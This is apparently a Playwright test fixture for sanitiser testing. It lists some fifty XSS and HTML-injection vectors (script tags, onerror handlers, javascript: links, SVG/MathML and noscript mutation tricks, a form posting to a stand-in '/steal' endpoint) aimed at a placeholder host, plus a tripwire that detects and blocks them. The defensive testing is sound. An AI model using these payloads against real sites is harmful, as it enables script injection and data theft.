/**
 * Markup a hostile or careless server might send in any field the app renders, and a
 * tripwire that tells whether any of it ran, loaded or navigated. Every vector points at
 * `evil.dealer.test`, so a single look at the page's requests tells whether one got through.
 */
import type { Page } from "@playwright/test";

export const EVIL_HOST = "evil.dealer.test";
const EVIL = `http://${EVIL_HOST}`;

/** The words around each vector: they must still show once the vector is dropped. */
export const BEFORE = "Gold firm";
export const AFTER = "at the close";

export interface HostileMarkup {
  name: string;
  markup: string;
}

/**
 * A markup breaking out of `noscript` through an attribute is dropped from there on by the
 * sanitiser, words after it included: safe, and the one vector whose trailing words are
 * not promised.
 */
const SWALLOWS_WHAT_FOLLOWS = new Set([
  "mutation through noscript",
  "mathml style confusion",
  "unclosed tag swallowing the rest",
]);

/** The words of a vector's surroundings that must still show once it is rendered. */
export function wordsAround(vector: HostileMarkup): string[] {
  return SWALLOWS_WHAT_FOLLOWS.has(vector.name) ? [BEFORE] : [BEFORE, AFTER];
}

/** The canary: a function of the page's that no server text may ever call. */
const RAN = "__canary()";

const VECTORS: ReadonlyArray<readonly [name: string, inner: string]> = [
  ["script element", `<script>${RAN}</script>`],
  ["script from a foreign host", `<script src="${EVIL}/x.js"></script>`],
  ["image with an error handler", `<img src="${EVIL}/pixel.png" onerror="${RAN}">`],
  ["handler on formatting", `<b onmouseover="${RAN}" onclick="${RAN}">bold</b>`],
  ["details that toggles itself", `<details open ontoggle="${RAN}"><summary>s</summary></details>`],
  ["javascript: link", `<a href="javascript:${RAN}">tap here</a>`],
  ["javascript: link in disguise", `<a href=" JaVa&#x09;ScRiPt:${RAN}">tap here</a>`],
  ["data: link", `<a href="data:text/html,<script>${RAN}</script>">tap here</a>`],
  ["iframe", `<iframe src="${EVIL}/frame.html"></iframe>`],
  ["iframe with srcdoc", `<iframe srcdoc="<script>parent.__canary()</script>"></iframe>`],
  ["object", `<object data="${EVIL}/object.swf"></object>`],
  ["embed", `<embed src="${EVIL}/embed.swf">`],
  ["svg with script", `<svg><script>${RAN}</script></svg>`],
  ["svg with onload", `<svg onload="${RAN}"><circle r="4"/></svg>`],
  [
    "style element loading a URL",
    `<style>@import url(${EVIL}/a.css); body{background:url(${EVIL}/bg.png)}</style>`,
  ],
  [
    "style attribute loading a URL",
    `<span style="background-image:url(${EVIL}/bg.png)">styled</span>`,
  ],
  ["stylesheet link", `<link rel="stylesheet" href="${EVIL}/x.css">`],
  ["meta refresh", `<meta http-equiv="refresh" content="0;url=${EVIL}/">`],
  ["base address", `<base href="${EVIL}/">`],
  ["form posting away", `<form action="${EVIL}/steal"><button>Go</button></form>`],
  [
    "mutation through noscript",
    `<noscript><p title="</noscript><img src=${EVIL}/m.png onerror=${RAN}>"></noscript>`,
  ],
  ["image sent encoded", `&lt;img src="${EVIL}/enc.png" onerror="${RAN}"&gt;`],
  ["script sent encoded", `&lt;script&gt;${RAN}&lt;/script&gt;`],
  // Character references that spell a scheme or a tag only once decoded.
  ["javascript: spelt in references", `<a href="&#106;&#97;vascript&colon;${RAN}">tap here</a>`],
  ["javascript: in hex without semicolons", `<a href="&#x6A&#x61vascript:${RAN}">tap here</a>`],
  ["protocol-relative image", `<img src="//${EVIL_HOST}/rel.png">`],
  ["image source set", `<img srcset="${EVIL}/set.png 1x" src="x">`],
  // SVG and MathML, parsed under rules of their own.
  ["svg link to javascript:", `<svg><a href="javascript:${RAN}"><text>tap here</text></a></svg>`],
  [
    "svg animation setting a link",
    `<svg><a><animate attributeName="href" values="javascript:${RAN}"/><text>tap here</text></a></svg>`,
  ],
  ["svg use of a foreign file", `<svg><use href="${EVIL}/sprite.svg#x"/></svg>`],
  [
    "svg foreignObject",
    `<svg><foreignObject><img src="${EVIL}/fo.png" onerror="${RAN}"></foreignObject></svg>`,
  ],
  ["mathml with a link", `<math><mi xlink:href="javascript:${RAN}">tap here</mi></math>`],
  [
    "mathml style confusion",
    `<math><mtext><table><mglyph><style><img src="${EVIL}/mg.png" onerror="${RAN}">`,
  ],
  // Markup that tries to close what it sits in and start afresh.
  ["closes a textarea", `</textarea><img src="${EVIL}/ta.png" onerror="${RAN}">`],
  ["closes a title", `</title><script>${RAN}</script>`],
  ["leaves an attribute", `"><img src="${EVIL}/attr.png" onerror="${RAN}">`],
  ["comment that ends early", `<!--><img src="${EVIL}/c.png" onerror="${RAN}">-->`],
  ["unclosed tag swallowing the rest", `<img src="${EVIL}/open.png" onerror="${RAN}" x="`],
  ["template holding a script", `<template><script>${RAN}</script></template>`],
  // Elements that act without being tapped.
  ["input that focuses itself", `<input autofocus onfocus="${RAN}">`],
  [
    "video with a poster",
    `<video poster="${EVIL}/poster.png"><source src="${EVIL}/v.mp4" onerror="${RAN}"></video>`,
  ],
  ["body with onload", `<body onload="${RAN}">`],
  ["link that prefetches", `<link rel="prefetch" href="${EVIL}/pre">`],
  ["background attribute", `<table background="${EVIL}/tbl.png"><tr><td>cell</td></tr></table>`],
  // What a news item's tables, headings, fonts and pictures open up.
  ["image with a relative source", `<img src=x onerror="${RAN}">`],
  ["image as a data: address", `<img src="data:image/svg+xml,<svg onload='${RAN}'/>" alt="x">`],
  [
    "image under the news host's name",
    `<img src="http://news.dealer.test:9100@${EVIL_HOST}/u.png">`,
  ],
  ["cell background", `<table><tr><td background="${EVIL}/td.png">cell</td></tr></table>`],
  [
    "font with a style",
    `<font color="red" style="position:fixed;inset:0;background:url(${EVIL}/f.png)">styled</font>`,
  ],
  [
    "svg inside a table cell",
    `<table><tr><td><svg onload="${RAN}"><image href="${EVIL}/s.png"/></svg>cell</td></tr></table>`,
  ],
  ["javascript: link inside a heading", `<h2><a href="javascript:${RAN}">tap here</a></h2>`],
  [
    "table cell breaking out into a script",
    `<table><tr><td></td></tr><script>${RAN}</script></table>`,
  ],
];

/** Each vector with words on either side. */
export const HOSTILE_MARKUP: readonly HostileMarkup[] = Object.freeze(
  VECTORS.map(([name, inner]) => ({ name, markup: `${BEFORE} ${inner} ${AFTER}` })),
);

/** Elements that must never reach the page from a server's text. */
export const FORBIDDEN_ELEMENTS =
  "script, img, iframe, object, embed, svg, math, style, link, meta, base, form, noscript, details, input, video, source, template";

declare global {
  interface Window {
    __ran?: boolean;
    __canary?: () => void;
  }
}

export interface Tripwire {
  /** Requests the page sent to any host the test does not serve (the hostile one included). */
  foreignRequests: string[];
  /** Dialogs a vector opened (dismissed at once). */
  dialogs: string[];
  /** Windows a vector opened. */
  popups: string[];
  /** Every address the main frame was loaded with, in order. */
  navigations: string[];
  /** True when any vector's code ran in the page: the canary was called. */
  ran(): Promise<boolean>;
}

/** Hosts the tests serve: the app's own, and the dealer's servers the simulator plays. */
function served(url: URL, appHost: string): boolean {
  if (url.protocol === "data:" || url.protocol === "blob:") return true;
  if (url.hostname === EVIL_HOST) return false;
  return url.hostname === appHost || url.hostname.endsWith(".dealer.test");
}

/**
 * Arms the page before it loads: the canary is planted, requests to any host the test
 * does not serve are recorded and refused, dialogs are recorded and dismissed, windows and
 * loads of the main frame are recorded. Call before `page.goto`.
 */
export async function installTripwire(
  page: Page,
  appUrl?: string,
  options: { accept?: boolean } = {},
): Promise<Tripwire> {
  const appHost = new URL(appUrl ?? "http://127.0.0.1/").hostname;
  const wire: Tripwire = {
    foreignRequests: [],
    dialogs: [],
    popups: [],
    navigations: [],
    ran: () => page.evaluate(() => window.__ran === true),
  };
  await page.addInitScript(() => {
    const canary = () => {
      window.__ran = true;
    };
    Object.defineProperty(window, "__canary", { value: canary, writable: false });
  });
  page.on("request", (request) => {
    const url = new URL(request.url());
    if (!(appUrl ? served(url, appHost) : url.hostname !== EVIL_HOST)) {
      wire.foreignRequests.push(request.url());
    }
  });
  page.on("dialog", (dialog) => {
    wire.dialogs.push(dialog.message());
    void (options.accept ? dialog.accept() : dialog.dismiss());
  });
  page.on("popup", (popup) => wire.popups.push(popup.url()));
  page.on("framenavigated", (frame) => {
    if (frame === page.mainFrame()) wire.navigations.push(frame.url());
  });
  await page.route(
    (url) => !(appUrl ? served(url, appHost) : url.hostname !== EVIL_HOST),
    (route) => route.abort(),
  );
  return wire;
}
